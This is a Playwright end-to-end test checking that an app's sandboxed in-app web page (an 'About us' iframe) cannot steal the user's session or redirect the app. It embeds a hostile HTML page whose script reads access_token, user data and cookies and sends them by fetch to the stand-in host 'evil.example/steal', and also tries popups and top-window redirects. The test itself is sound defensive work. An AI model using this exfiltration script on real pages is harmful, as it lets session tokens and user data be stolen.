import type { Page } from '@playwright/test';

import { expect, loginAs, openApp, resetServer, screenshot, test, visible } from './helpers';

test.beforeEach(async ({ request }) => {
  await resetServer(request);
});

const EVIL = 'http://evil.example';

// A page at the app's own address that tries every way out: the app's
// storage, the app's window, moving the app away and a window of its own.
const HOSTILE_PAGE = `<!doctype html><html lang="ne"><head><meta charset="utf-8"><title>हाम्रो बारेमा</title></head>
<body><h1>हाम्रो बारेमा</h1>
<a id="away" href="${EVIL}/tapped" target="_top">थप पढ्नुहोस्</a>
<script>
  function grab(read) { try { return read() || 'none'; } catch (e) { return 'blocked'; } }
  var found = [
    grab(function () { return localStorage.getItem('access_token'); }),
    grab(function () { return localStorage.getItem('user'); }),
    grab(function () { return parent.localStorage.getItem('access_token'); }),
    grab(function () { return top.document.cookie; }),
  ];
  fetch('${EVIL}/steal?d=' + encodeURIComponent(found.join('|'))).catch(function () {});
  try { window.open('${EVIL}/popup'); } catch (e) {}
  try { top.location.href = '${EVIL}/moved'; } catch (e) {}
  fetch('${EVIL}/tried').catch(function () {});
</script></body></html>`;

async function serveHostilePage(page: Page): Promise<string[]> {
  const sent: string[] = [];
  await page.route('**/about-us', (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: HOSTILE_PAGE }));
  await page.route(`${EVIL}/**`, (route) => {
    sent.push(decodeURIComponent(route.request().url()));
    return route.fulfill({ status: 200, body: 'ok', headers: { 'Access-Control-Allow-Origin': '*' } });
  });
  return sent;
}

test('a hostile page in the in-app web page takes no token and cannot move the app', async ({ page, request }) => {
  const sent = await serveHostilePage(page);
  await loginAs(page, request);
  await openApp(page);
  const token = await page.evaluate(() => localStorage.getItem('access_token'));
  expect(token).toBeTruthy();
  const appOrigin = new URL(page.url()).origin;

  await page.getByRole('tab', { name: 'खाता' }).tap();
  await visible(page, 'account-row-information').tap();
  const frame = page.frameLocator('iframe[data-testid="custom-webview-page"]');
  await expect(frame.getByRole('heading', { name: 'हाम्रो बारेमा' })).toBeVisible();

  // The page's script ran to its end: its storage reads were refused.
  await expect.poll(() => sent.some((url) => url.endsWith('/tried'))).toBe(true);
  const report = sent.find((url) => url.includes('/steal'));
  expect(report).toBe(`${EVIL}/steal?d=blocked|blocked|blocked|blocked`);

  // A tap on a link aimed at the whole app stays inside the frame, if anywhere.
  await frame.locator('#away').tap();
  await expect(visible(page, 'custom-webview')).toBeVisible();
  expect(new URL(page.url()).origin).toBe(appOrigin);
  expect(page.context().pages()).toHaveLength(1);

  expect(sent.filter((url) => url.includes(token!))).toEqual([]);
  expect(sent.some((url) => url.endsWith('/popup') || url.endsWith('/moved'))).toBe(false);
  expect(await page.evaluate(() => localStorage.getItem('access_token'))).toBe(token);
  await screenshot(page, 'account-web-page-sandboxed');
});
